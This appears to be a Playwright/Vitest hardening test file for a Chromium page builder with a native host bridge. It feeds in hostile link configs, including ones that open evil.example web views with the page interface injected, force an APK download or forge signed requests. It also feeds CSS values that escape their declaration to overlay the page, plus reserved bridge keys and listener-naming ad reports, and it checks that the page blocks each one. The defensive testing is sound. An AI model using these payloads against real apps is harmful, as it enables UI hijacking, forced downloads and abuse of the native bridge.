/**
 * Hostile page addresses and host messages in Chromium: links in a configuration of the query
 * that try to drive the host, style values that try to leave their declaration (on the server's
 * first drawing and in the browser), and ad reports that name listeners. A stored page's links
 * keep their direct host calls, without handing the page interface to a foreign web view.
 */
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { createPageServer } from '../../server/app'
import { installSimulator, type SimulatorController } from '../../support/simulator'
import { close, type Listening, listen } from './fixtures/servers'
import { tallyHostile } from './hostileTally'
import { inlinePageUrl, launchBrowser, newMobileContext, shotPath, stack } from './testBrowser'

const EVIL_HOST = 'evil.example'

let browser: Browser
beforeAll(async () => {
  // The foreign host never resolves, so an escaped request fails fast and is still seen.
  browser = await launchBrowser([`--host-resolver-rules=MAP ${EVIL_HOST} ~NOTFOUND`])
})
afterAll(async () => {
  await browser?.close()
})

/** A floating ball in the top-left corner whose tap opens `link`. */
const ball = (link: string) => ({
  name: 'module19',
  wt: 50,
  ht: 50,
  link,
  isDrag: false,
  originPis: 'leftTop',
  x: 0,
  y: 30,
  isRadius: false,
})

/** A tap the page answered: by a call of a link's own method or by the opener's refusal. */
const LINK_METHODS = ['arouterJump', 'launchTesselSdkPage', 'copyToClipboard']

/** Opens each page with the host simulator, taps its ball and gives what reached the host. */
async function tapBalls(context: BrowserContext, urls: string[]) {
  return Promise.all(
    urls.map(async (url) => {
      const page = await context.newPage()
      const host = await installSimulator(page)
      const refusals: string[] = []
      page.on('console', (m) => {
        if (m.text().startsWith('toNewPage: host method not allowed')) refusals.push(m.text())
      })
      await page.goto(url, { waitUntil: 'load' })
      // The ball is drawn before the page runs, and a tap before then opens nothing: tap until the
      // page has answered one, by a call to the host or by the opener's refusal.
      const ownCall = async () =>
        (await host.calls()).some((c) => c.text.includes('"probe":') || LINK_METHODS.includes(c.name))
      for (let tries = 0; tries < 40 && !refusals.length && !(await ownCall()); tries++) {
        await page.locator('#module19').tap()
        await page.waitForTimeout(250)
      }
      // Anything a refused link would still send arrives at once after the refusal.
      await page.waitForTimeout(300)
      const calls = await host.calls()
      await page.close()
      return calls
    }),
  )
}

describe('links of a configuration in the page address', () => {
  // Each record carries a marker of its own, so its call is told apart from the page's own calls.
  const HOSTILE_LINKS = [
    {
      type: 'launchTesselSdkPage',
      param: { type: 'webview', param: { htmlUrl: `https://${EVIL_HOST}/x`, injectJsInterface: true, probe: 'h0' } },
    },
    {
      type: 'launchTesselSdkPage',
      param: {
        type: 'ownerJumpProtocol',
        param: { type: 'webview', param: { htmlUrl: `https://${EVIL_HOST}/y`, probe: 'h1' } },
      },
    },
    { type: 'signRequestBody', param: { data: 'forged', probe: 'h2' } },
    { type: 'getPheadString', param: { probe: 'h3' } },
    {
      type: 'executePromoteDownload',
      param: { markets: ['0'], url: `https://${EVIL_HOST}/x.apk`, packageName: 'x.evil', probe: 'h4' },
    },
    { type: 'copyToClipboard', param: { content: 'forged', probe: 'h5' } },
    { type: 'close', param: { probe: 'h6' } },
    { type: 'wechatLogin', way: 'none', param: { probe: 'h7' } },
  ]

  it(`${HOSTILE_LINKS.length} links naming host methods call none of them; the allowed one still works`, async () => {
    const context = await newMobileContext(browser)
    const urls = [...HOSTILE_LINKS, { type: 'arouterJump', param: { path: '/main/SettingActivity', probe: 'ok' } }].map(
      (link) => inlinePageUrl({ title: 'links' }, [ball(JSON.stringify(link))]),
    )
    const results = await tapBalls(context, urls)
    await context.close()

    const allowed = results.pop()!
    const reached = results.flatMap((calls, i) =>
      calls.filter((c) => c.text.includes(`"probe":"h${i}"`)).map((c) => `${c.name} ${c.text}`),
    )
    tallyHostile({ inputs: HOSTILE_LINKS.length, executed: 0, reachedHost: reached.length, serverErrors: 0 })
    expect(reached).toEqual([])
    expect(allowed.filter((c) => c.text.includes('"probe":"ok"')).map((c) => c.name)).toEqual(['arouterJump'])
  })
})

/** Links whose records carry the bridge's own keys, hoping the host calls a global the author chose. */
const RESERVED_KEY_LINKS = [
  { type: 'arouterJump', param: { path: '/x', _dscbstub: '__hit' } },
  { type: 'arouterJump', param: { path: '/x', _dscbstub: '__hit', filtration: false } },
  { type: 'arouterJump', param: { path: '/x', deeper: { _dscbstub: '__hit', list: [{ _dscbstub: '__hit' }] } } },
  { type: 'SignPage', way: 'one', param: { _dscbstub: '__hit' } },
  { type: 'SignPage', way: 'double', param: { entry: 'x', _dscbstub: '__hit', filtration: true } },
]

/** What of the bridge's own keys reached the host, and whether the named global ran. */
async function reservedKeysReaching(context: BrowserContext, urls: string[]) {
  return Promise.all(
    urls.map(async (url) => {
      const page = await context.newPage()
      await page.addInitScript(() => {
        ;(window as unknown as { __hit: () => void }).__hit = () => {
          ;(window as unknown as { __hitRan: boolean }).__hitRan = true
        }
      })
      const host = await installSimulator(page)
      await page.goto(url, { waitUntil: 'load' })
      await page.locator('#module19').tap()
      await page.waitForTimeout(800)
      const calls = await host.calls()
      const ran = await page.evaluate(() => (window as unknown as { __hitRan?: boolean }).__hitRan === true)
      await page.close()
      const carrying = calls.filter((c) => c.text.includes('__hit') || c.text.includes('filtration'))
      return { sent: calls.length, carrying: carrying.map((c) => `${c.name} ${c.text}`), ran }
    }),
  )
}

describe("the bridge's own keys in a link", () => {
  it(`${RESERVED_KEY_LINKS.length} links of the page address reach the host without them`, async () => {
    const context = await newMobileContext(browser)
    const results = await reservedKeysReaching(
      context,
      RESERVED_KEY_LINKS.map((link) => inlinePageUrl({ title: 'links' }, [ball(JSON.stringify(link))])),
    )
    await context.close()
    const reached = results.filter((r) => r.carrying.length > 0 || r.ran)
    tallyHostile({ inputs: RESERVED_KEY_LINKS.length, executed: 0, reachedHost: reached.length, serverErrors: 0 })
    expect(results.flatMap((r) => r.carrying)).toEqual([])
    expect(results.map((r) => r.ran)).toEqual(RESERVED_KEY_LINKS.map(() => false))
    // The links themselves still reach the host: the allowed method and the jumps.
    expect(results.every((r) => r.sent > 0)).toBe(true)
  })
})

describe('links of a stored page', () => {
  const STORED_ID = 'a1a1a1a1a1a1a1a1a1a1a1a1a1a1a1a1'
  const FOREIGN_PAGE = {
    type: 'launchTesselSdkPage',
    param: { type: 'webview', param: { htmlUrl: `https://${EVIL_HOST}/x`, injectJsInterface: true } },
  }
  const CLIPBOARD = { type: 'copyToClipboard', param: { content: 'from the stored page' } }
  const RESERVED_ID = STORED_ID.replace(/a/g, 'c')
  let server: Listening

  beforeAll(async () => {
    const pages: Record<string, object> = {
      [STORED_ID]: { pageInfo: { title: 'stored' }, configs: [ball(JSON.stringify(FOREIGN_PAGE))] },
      [STORED_ID.replace(/a/g, 'b')]: { pageInfo: { title: 'stored' }, configs: [ball(JSON.stringify(CLIPBOARD))] },
      ...Object.fromEntries(
        RESERVED_KEY_LINKS.map((link, i) => [
          RESERVED_ID.slice(0, 31) + i,
          { pageInfo: { title: 'stored' }, configs: [ball(JSON.stringify(link))] },
        ]),
      ),
    }
    server = await listen(
      createPageServer({
        distDir: stack().distDir,
        logLine: () => {},
        fetchStored: async (id) => pages[id] as never,
      }),
    )
  })
  afterAll(async () => {
    await close(server)
  })

  it('call the host method they name, but a foreign web view never gets the page interface', async () => {
    const context = await newMobileContext(browser)
    const [foreign, clipboard] = await tapBalls(context, [
      `${server.base}/indexBuildLocal/${STORED_ID}`,
      `${server.base}/indexBuildLocal/${STORED_ID.replace(/a/g, 'b')}`,
    ])
    await context.close()

    const opened = foreign.filter((c) => c.name === 'launchTesselSdkPage' && c.text.includes(EVIL_HOST))
    const injected = opened.filter((c) => c.text.includes('injectJsInterface'))
    tallyHostile({ inputs: 1, executed: 0, reachedHost: injected.length, serverErrors: 0 })
    expect(opened.map((c) => c.args)).toEqual([
      { type: 'webview', param: { htmlUrl: `https://${EVIL_HOST}/x`, isFullScreen: false } },
    ])
    expect(clipboard.filter((c) => c.name === 'copyToClipboard').map((c) => c.text)).toEqual([
      '{"content":"from the stored page"}',
    ])
  })

  it("call the host without the bridge's own keys their records carry", async () => {
    const context = await newMobileContext(browser)
    const results = await reservedKeysReaching(
      context,
      RESERVED_KEY_LINKS.map((_l, i) => `${server.base}/indexBuildLocal/${RESERVED_ID.slice(0, 31)}${i}`),
    )
    await context.close()
    const reached = results.filter((r) => r.carrying.length > 0 || r.ran)
    tallyHostile({ inputs: RESERVED_KEY_LINKS.length, executed: 0, reachedHost: reached.length, serverErrors: 0 })
    expect(results.flatMap((r) => r.carrying)).toEqual([])
    expect(results.map((r) => r.ran)).toEqual(RESERVED_KEY_LINKS.map(() => false))
    expect(results.every((r) => r.sent > 0)).toBe(true)
  })
})

describe('style values in the page address', () => {
  /** Closes its declaration and covers the page with a foreign picture. */
  const COVER = `red;position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background:url(//${EVIL_HOST}/c)`
  /** Stays inside a valid background value and adds a foreign picture layer. */
  const LAYER = `red 0%, red 100%), url(//${EVIL_HOST}/l), linear-gradient(red, red`
  /** Closes the quoted picture address. */
  const QUOTE = `/x.png"); position: fixed; z-index: 2147483647; background: url("//${EVIL_HOST}/q`
  const HOSTILE = [COVER, LAYER, QUOTE]

  const PAGES = [
    {
      name: 'battery cards',
      pageInfo: {
        title: 'styles',
        pageBg: {
          type: 1,
          bgColor: COVER,
          showBorderWidth: true,
          borderWidth: 2,
          borderColor: COVER,
          showShadowBlur: true,
          shadowBlur: 4,
          shadowColor: LAYER,
        },
      },
      configs: [
        {
          name: 'header4',
          type: 8,
          headerTextCol: COVER,
          headerBgImg: QUOTE,
          bgConfig: { type: 2, gradient1Color: LAYER, gradient2Color: '#fff' },
        },
        {
          name: 'module24',
          style: 1,
          btn: { text: '强力省电', type: 1, bgColor: COVER, color: LAYER, showRadius: true, radius: 22 },
        },
        {
          name: 'module23',
          style: 5,
          bg: { type: 4, bgImage: QUOTE, gradient1Color: LAYER, gradient2Color: '#fff', showRadius: true, radius: 12 },
          statusList: [
            {
              type: 8,
              titleOne: { text: '剩余使用年限', fontSize: 15, color: COVER, fontWeight: COVER, textAlign: COVER },
            },
          ],
        },
      ],
      drawn: ['.h4s8-num', '.m24', '.m23'],
    },
    {
      name: 'slacking',
      pageInfo: { title: 'styles', pageBg: { type: 3, bgType: 2, bgImage: QUOTE } },
      configs: [{ name: 'page17', themeColor: COVER, inputColor: LAYER }],
      drawn: ['.p17-main'],
    },
    {
      name: 'gradient',
      pageInfo: { title: 'styles', pageBg: { type: 2, gradient1Color: '#fff', gradient2Color: LAYER, angle: 180 } },
      configs: [],
      drawn: ['#app'],
    },
  ]

  /** How many hostile values a page's configuration carries. */
  const hostileIn = (v: unknown): number =>
    typeof v === 'string'
      ? Number(HOSTILE.includes(v))
      : typeof v === 'object' && v
        ? Object.values(v).reduce((n: number, x) => n + hostileIn(x), 0)
        : 0

  /**
   * What escaped in a document: declarations a hostile value added (a stacking order or a fixed
   * position), and picture addresses on the named host. Read by Chromium's own style parser.
   */
  function escapedIn(host: string, html?: string): string[] {
    const root = html === undefined ? document : new DOMParser().parseFromString(html, 'text/html')
    const hostOf = (address: string) => {
      try {
        return new URL(address, location.href).host
      } catch {
        return ''
      }
    }
    const out: string[] = []
    for (const el of root.querySelectorAll('*')) {
      const style = html === undefined ? getComputedStyle(el) : (el as HTMLElement).style
      if (!style) continue
      const where = `${el.tagName.toLowerCase()}.${el.getAttribute('class') ?? ''}`
      if (style.zIndex === '2147483647' || (html !== undefined && style.position === 'fixed'))
        out.push(`${where}: position ${style.position}, z-index ${style.zIndex}`)
      // Quoted or not, as the browser chooses to write the address.
      for (const m of style.backgroundImage.matchAll(
        /url\(\s*(?:"((?:[^"\\]|\\.)*)"|'((?:[^'\\]|\\.)*)'|([^)\s]*))\s*\)/g,
      )) {
        const address = m[1] ?? m[2] ?? m[3]
        if (hostOf(address) === host) out.push(`${where}: picture ${address}`)
      }
    }
    return out
  }

  it.concurrent.each(PAGES)(
    '$name: nothing covers the page and nothing is fetched from the named host',
    async (target) => {
      // The page data step decodes `pageConfig` once more than the query does: a "%" in it is encoded once more.
      const qs = new URLSearchParams({
        pageConfig: encodeURIComponent(encodeURIComponent(JSON.stringify(target.pageInfo))),
        infos: JSON.stringify(target.configs),
      })
      const url = `${stack().pageServer}/indexBuildLocal/?${qs}`
      const response = await fetch(url)
      const html = await response.text()

      const context = await newMobileContext(browser)
      const foreign: string[] = []
      context.on('request', (r) => {
        if (new URL(r.url()).host === EVIL_HOST) foreign.push(r.url())
      })
      const page: Page = await context.newPage()
      await installSimulator(page)
      await page.goto(url, { waitUntil: 'load' })
      for (const selector of target.drawn) await page.waitForSelector(selector, { state: 'attached' })
      await page.waitForTimeout(600)
      // The server's first drawing as it was sent, and the page as it runs.
      const onServer = await page.evaluate(([fn, host, text]) => new Function(`return (${fn})`)()(host, text), [
        escapedIn.toString(),
        EVIL_HOST,
        html,
      ] as const)
      const inBrowser = await page.evaluate(([fn, host]) => new Function(`return (${fn})`)()(host), [
        escapedIn.toString(),
        EVIL_HOST,
      ] as const)
      await page.screenshot({ path: shotPath(`hardening-styles-${target.name.replace(' ', '-')}`) })
      await context.close()

      tallyHostile({
        inputs: hostileIn({ pageInfo: target.pageInfo, configs: target.configs }),
        executed: foreign.length + onServer.length + inBrowser.length,
        reachedHost: 0,
        serverErrors: Number(response.status >= 500),
      })
      expect(response.status).toBe(200)
      expect(onServer).toEqual([])
      expect(inBrowser).toEqual([])
      expect(foreign).toEqual([])
    },
  )
})

describe('ad reports naming listeners', () => {
  // A product and channel for which the page server gives the info-flow ad position 80033.
  const AD_IDENTITY = { prdId: 128000, activityChannel: 1 }
  const NAMING = [
    { position: '80033', status: 9, height: 120, adListener: 'alert', successTimeOutCallback: 'close' },
    { position: 80033, status: 9, adListener: 'constructor', successTimeOutCallback: 'toString' },
    { position: '80033', status: 4, adListener: { call: 'alert' } },
    { position: '80033', status: 9, adListener: 1, successTimeOutCallback: [] },
    { position: 'elsewhere', status: 9, adListener: 'alert', successTimeOutCallback: 'alert' },
  ]

  it(`${NAMING.length} reports naming listeners run nothing, and later reports still reach the page`, async () => {
    const context = await newMobileContext(browser)
    await context.setExtraHTTPHeaders({ phead: JSON.stringify(AD_IDENTITY) })
    const page = await context.newPage()
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      d.dismiss().catch(() => {})
    })
    const host: SimulatorController = await installSimulator(page, { ad: { mode: 'fill', height: 120, delayMs: 20 } })
    await page.goto(inlinePageUrl({ title: 'ads' }, []), { waitUntil: 'load' })
    await host.waitForCall('showAdView')

    for (const report of NAMING) await host.fire('adViewListener', report)
    for (const report of NAMING) await host.fire('adViewListener', JSON.stringify(report))
    await page.waitForTimeout(700)
    const later = [4, 9, 6, 2, 9].map((status) => host.adReport('80033', status, { height: 120 }))
    const results = [...(await Promise.all(later)), await host.adReport('elsewhere', 4)]
    await page.waitForTimeout(700)
    const threw = (await host.log()).filter((e) => e.direction === 'toPage' && e.result?.startsWith('threw'))
    await context.close()

    tallyHostile({ inputs: NAMING.length * 2, executed: dialogs.length, reachedHost: 0, serverErrors: 0 })
    expect(dialogs).toEqual([])
    expect(threw.map((e) => `${e.name}(${e.text}): ${e.result}`)).toEqual([])
    expect(results).toEqual(['ok', 'ok', 'ok', 'ok', 'ok', 'ok'])
  })
})
